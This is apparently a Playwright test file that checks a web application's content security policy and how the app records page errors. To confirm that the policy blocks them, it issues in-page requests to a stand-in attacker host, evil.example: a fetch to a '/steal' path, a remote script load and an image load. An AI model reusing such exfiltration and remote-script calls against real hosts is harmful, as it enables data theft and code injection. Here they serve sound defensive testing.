// The start document's content security policy as the browser enforces it, and the flows' own
// watch for page errors and violations.
import { expect, login, openFrontMenu, test } from "./fixtures";

test.describe("content security policy", () => {
  test("refuses outside scripts, connections, pictures and plugins, and every refusal reaches the flow's watch", async ({
    page,
    pageFaults,
  }) => {
    await openFrontMenu(page);
    // The requests are made inside the page, because the policy binds the document and not the
    // test process.
    const refused = await page.evaluate(async () => {
      const outcome = { fetch: "", script: "" };
      // Both outcomes are handled, so a refused request becomes a recorded word and does not end
      // the whole evaluation with an error.
      await fetch("https://evil.example/steal").then(
        () => (outcome.fetch = "sent"),
        () => (outcome.fetch = "refused"),
      );
      // A script element reports through events, so the promise settles on either one. A refused
      // script fires the error event.
      await new Promise<void>((done) => {
        const script = document.createElement("script");
        script.src = "https://evil.example/x.js";
        script.onerror = () => {
          outcome.script = "refused";
          done();
        };
        script.onload = () => {
          outcome.script = "ran";
          done();
        };
        document.head.appendChild(script);
      });
      // The picture and the plugin leave nothing in the outcome object; their refusals show up in
      // the fault list alone.
      document.body.insertAdjacentHTML(
        "beforeend",
        '<img src="https://evil.example/p.png"><object data="x.swf"></object>',
      );
      return outcome;
    });
    expect(refused).toEqual({ fetch: "refused", script: "refused" });
    // The third word of a violation is its directive: "policy violation img-src ..." gives
    // "img-src". Reports arrive on their own time, hence the poll, and their order or extra ones
    // do not matter.
    await expect
      .poll(() =>
        pageFaults
          .filter((fault) => fault.startsWith("policy violation"))
          .map((fault) => fault.split(" ")[2]),
      )
      .toEqual(expect.arrayContaining(["connect-src", "script-src-elem", "img-src", "object-src"]));
    // Seen, so this flow's own end check passes.
    pageFaults.length = 0;
  });

  test("inline handlers of server HTML still run, and a handler's uncaught error reaches the watch", async ({
    page,
    pageFaults,
  }) => {
    await login(page);
    await page.evaluate(() => window.load_page("module_krim"));
    // Wait until the page is shown, so its own loading cannot overwrite the button put in next.
    await expect(page.locator("#general_function_content form#form_module_krim")).toBeVisible();
    await page.evaluate(() =>
      window
        .$("#general_function_content")
        .html(
          "<button id=\"inline\" onclick=\"this.textContent = 'kjørt'; throw new Error('feil i siden')\">x</button>",
        )
        .show(),
    );
    await page.locator("#inline").tap();
    await expect(page.locator("#inline")).toHaveText("kjørt");
    // The text changes before the throw, so both the handler's effect and its error can be
    // checked. The exact list also rules out a policy violation for the inline handler.
    await expect.poll(() => pageFaults).toEqual(["page error: feil i siden"]);
    pageFaults.length = 0;
  });
});
